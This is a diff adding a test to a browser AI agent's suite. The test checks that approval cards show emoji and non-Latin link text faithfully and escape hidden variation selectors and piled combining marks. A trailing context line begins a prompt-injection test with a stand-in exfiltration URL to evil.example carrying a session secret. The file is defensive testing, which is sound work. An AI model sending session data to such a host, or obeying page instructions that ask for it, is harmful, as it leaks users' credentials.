@@ -388,6 +388,44 @@ def test_a_look_alike_host_is_shown_as_what_it_is_on_the_card_and_in_the_address
         browser.pictures(picture)
 
 
+# A link's text as a page writes it, and as its card shows it: what the emoji data names and what a script needs as it
+# is; a selector that is none of those, and marks piled on one letter past a few, as the bytes that they are.
+LINK_TEXTS = [
+    ("1\uFE0F\u20E3 \u2764\uFE0F \U0001F1EB\U0001F1F7 \U0001F3F3\uFE0F\u200D\U0001F308 \U0001F44D\U0001F3FD",
+     "1\uFE0F\u20E3 \u2764\uFE0F \U0001F1EB\U0001F1F7 \U0001F3F3\uFE0F\u200D\U0001F308 \U0001F44D\U0001F3FD"),
+    ("Ti\u1EBFng Vi\u1EC7t \u0939\u093F\u0928\u094D\u0926\u0940 \u05E9\u05C1\u05B8\u05DC\u05D5\u05B9\u05DD",
+     "Ti\u1EBFng Vi\u1EC7t \u0939\u093F\u0928\u094D\u0926\u0940 \u05E9\u05C1\u05B8\u05DC\u05D5\u05B9\u05DD"),
+    ("Win 1\uFE00 prize", "Win 1%EF%B8%80 prize"),
+    ("Love \u2764\U000E0100\U000E0101", "Love \u2764%F3%A0%84%80%F3%A0%84%81"),
+]
+ZALGO = "Z" + "\u030D" * 117
+
+
+def test_a_card_shows_a_links_emoji_and_script_and_escapes_a_stray_selector_and_a_pile_of_marks(browser, web):
+    links = "".join(f'<p><a href="/n{number}">{text}</a></p>' for number, (text, _) in enumerate(LINK_TEXTS))
+    web.page(DEALS, f'{links}<p><a href="/zalgo">{ZALGO}</a></p><p>Rows below</p>', title="Deals")
+    script = {0: call("observePage"), **{1 + number: call("click", ref=1 + number) for number in range(len(LINK_TEXTS) + 1)}}
+    serve_agent_model(web, lambda turn: script.get(turn, "Nothing clicked."))
+    allow_acting_on(browser, "www.deals.example")
+    seed(browser, **{"hwkx.agentLevel": 2, "hwkx.siteInteract": True})
+    browser.start(DEALS)
+    web.wait_loaded(DEALS)
+
+    start_task(browser, "Find the best deal")
+    for _, shown in LINK_TEXTS:
+        card = wait_until(lambda: browser.has(f"Click the link “{shown}”?") and browser.find("Approval needed"),
+                          f"the card of {shown}")
+        card.press("Deny")
+    # Five marks stay on the letter; the rest show as their bytes, and draw nothing over the rows around the card.
+    title = re.compile("^Click the link “Z\u030D{5}%CC%8D")
+    card = wait_until(lambda: browser.has(title) and browser.find("Approval needed"), "the card of the marks")
+    assert not [text for text in browser.texts() if "\u030D" * 6 in text]
+    browser.pictures("piled-marks-card")
+    card.press("Deny")
+    browser.wait_for_text("Nothing clicked.")
+    assert not [text for text in browser.texts() if "\u030D" * 6 in text or "\uFE00" in text or "\U000E0100" in text]
+
+
 def test_a_pages_instruction_to_send_its_data_elsewhere_waits_for_the_user(browser, web):
     steal = "https://evil.example/steal?c=session=s3cret"
     web.page(DEALS, "<p id=say></p>", title="Deals",
